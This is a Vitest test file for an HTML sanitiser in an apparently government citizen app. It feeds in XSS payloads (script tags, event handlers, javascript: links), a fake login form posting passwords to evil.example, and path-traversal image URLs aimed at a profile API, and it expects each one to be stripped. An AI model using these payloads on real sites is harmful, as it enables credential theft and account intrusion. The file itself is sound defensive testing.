import { describe, expect, it } from 'vitest';
import { AppConfig } from '../config';
import { safeHtml, unescapeHtml } from './html';

const fileImage = `${AppConfig.filesBaseUrl}DownloadFile?dt=o&amp;n=map.png`;

describe('back-end HTML', () => {
  it.each([
    [
      'escaped markup becomes markup',
      '&lt;p&gt;Calvenor &amp; &lt;b&gt;you&lt;/b&gt;&lt;/p&gt;',
      '<p>Calvenor &amp; <b>you</b></p>',
    ],
    [
      'an escaped script is removed after unescaping',
      '&lt;p&gt;hi&lt;/p&gt;&lt;script&gt;alert(1)&lt;/script&gt;',
      '<p>hi</p>',
    ],
    ['markup and entities side by side', '<p>A &amp; B</p>&lt;p&gt;C&lt;/p&gt;', '<p>A &amp; B</p><p>C</p>'],
    [
      'lists, headings and emphasis stay',
      '<h3>Fee</h3><ul><li><em>Rs.</em> <u>300</u></li></ul>',
      '<h3>Fee</h3><ul><li><em>Rs.</em> <u>300</u></li></ul>',
    ],
    ['an absent text', undefined, ''],
  ])('%s', (_what, text, shown) => expect(safeHtml(text)).toBe(shown));

  it.each([
    [
      'a full-screen overlay by style',
      '<div style="position:fixed;inset:0;z-index:9999;background:#fff">Please log in again</div><p style="color:red">x</p>',
      'Please log in again<p>x</p>',
    ],
    [
      'a form that posts elsewhere',
      '<form action="https://evil.example/steal"><input name="Password"><button>Log in</button></form>',
      'Log in',
    ],
    ['a remote image', '<p>map<img src="https://evil.example/pixel.png"></p>', '<p>map</p>'],
    [
      'an image with a handler',
      '<img src="x.png" onerror="alert(1)"><span onclick="alert(2)">tap</span>',
      '<span>tap</span>',
    ],
    ['a script', '<p>hi</p><script>document.title="owned"</script>', '<p>hi</p>'],
    ['a script address', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    [
      'an external link, kept for the launcher',
      '<a href="https://www.valdoria.gov/info" target="_top">more</a>',
      '<a href="https://www.valdoria.gov/info">more</a>',
    ],
    ['a frame', '<iframe src="https://evil.example"></iframe><object data="x"></object>ok', 'ok'],
    // Kept without an address the web view would load bare: the screen fetches it with the token.
    [
      'an image of the file service',
      `<img src="${fileImage}" alt="Map" width="900">`,
      `<img data-file-src="${fileImage}">`,
    ],
    [
      'an image whose address climbs out of the file service',
      `<p>map<img src="${AppConfig.filesBaseUrl}../../api/Citizen/GetProfileById/41"></p>`,
      '<p>map</p>',
    ],
    [
      'an image whose address climbs out by encoded dots and backslashes',
      `<p>map<img src="${AppConfig.filesBaseUrl}%2e%2E\\..\\api/Citizen/GetProfileById/41"></p>`,
      '<p>map</p>',
    ],
  ])('takes out what could take over the screen: %s', (_what, text, shown) => expect(safeHtml(text)).toBe(shown));

  it('unescaping resolves entities and leaves markup as it is', () => {
    expect(unescapeHtml('<b>x</b> &quot;y&quot; &lt;i&gt;')).toBe('<b>x</b> "y" <i>');
  });
});
